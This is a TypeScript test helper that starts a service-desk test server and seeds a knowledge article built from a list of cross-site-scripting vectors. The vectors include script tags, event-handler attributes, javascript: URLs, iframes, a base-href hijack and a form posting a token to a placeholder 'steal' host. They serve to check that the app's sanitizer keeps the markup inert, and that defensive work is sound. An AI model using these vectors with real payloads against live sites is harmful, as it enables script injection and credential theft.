// The stand-in server for one browser flow: the tests' one test server (jest/test_server.ts) on a
// fresh database, serving the web build at "/", with a knowledge article of hostile markup.
import assert from 'node:assert/strict';

import type { SettingsOverrides } from '../server/config';
import {
  startTestServer,
  type DemoAccount,
  type TestServer as BaseTestServer,
} from '../jest/test_server';

export { DEMO_PASSWORD, type DemoAccount } from '../jest/test_server';

export interface HostileArticle {
  id: number;
  title: string;
}

export type TestServer = BaseTestServer & { hostileArticle: HostileArticle };

// Each payload that runs adds its name to window.__pwned; the flow expects the list to stay empty.
const mark = (name: string) => `(window.__pwned=window.__pwned||[]).push('${name}')`;
export const HOSTILE_HTML = `<p>Safe text before the tricks.</p>
<script>${mark('script')}</script>
<img src="/missing-picture.png" onerror="${mark('img onerror')}">
<p onmouseover="${mark('mouseover')}" onclick="${mark('click')}">Hover and tap here</p>
<a href="javascript:${mark('javascript link')}">Click me</a>
<a href="https://example.invalid/phish" target="_blank">Plain link</a>
<iframe src="javascript:parent.${mark('iframe')}"></iframe>
<iframe srcdoc="<script>parent.${mark('srcdoc')}</script>"></iframe>
<form action="https://example.invalid/steal" method="post"><input name="secret" value="token"><button type="submit">Send form</button></form>
<svg onload="${mark('svg onload')}"><circle r="4"></circle></svg>
<object data="javascript:${mark('object')}"></object>
<embed src="javascript:${mark('embed')}">
<meta http-equiv="refresh" content="0;url=https://example.invalid/">
<base href="https://example.invalid/">
<style>body { display: none !important; }</style>
<div style="position:fixed;inset:0;background:url(javascript:${mark('css url')})">Style trick</div>
<details open ontoggle="${mark('ontoggle')}"><summary>Details</summary></details>
<p>Safe text after the tricks.</p>`;

/** Signs in through the service desk's own interface, as another device of the user would. */
export async function apiToken(server: BaseTestServer, account: DemoAccount): Promise<string> {
  const answer = await fetch(`${server.apiUrl}?path=auth`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({
      identifier: account.identifier,
      password: account.password,
      auth_method: account.method,
    }),
  });
  const body: unknown = await answer.json();
  assert.ok(body && typeof body === 'object' && 'token' in body && typeof body.token === 'string');
  return body.token;
}

function inUse(e: unknown): boolean {
  return e instanceof Error && 'code' in e && e.code === 'EADDRINUSE';
}

/**
 * A server for one flow on `port` (any free one when another program holds it: the build serves
 * every port), on the real clock, since the browser reads times against its own.
 */
export async function startFlowServer(
  port: number,
  webRoot: string,
  settings: SettingsOverrides = {},
): Promise<TestServer> {
  const start = (on: number) =>
    startTestServer({ port: on, clock: Date.now, seed: {}, settings: { ...settings, webRoot } });
  let server: BaseTestServer;
  try {
    server = await start(port);
  } catch (e) {
    if (!inUse(e)) throw e;
    server = await start(0);
  }
  const title = 'Hostile markup check';
  const id = server.addArticle(
    title,
    'Markup that must stay inert.',
    HOSTILE_HTML,
    'Safe text before the tricks. Safe text after the tricks.',
  );
  return { ...server, hostileArticle: { id, title } };
}
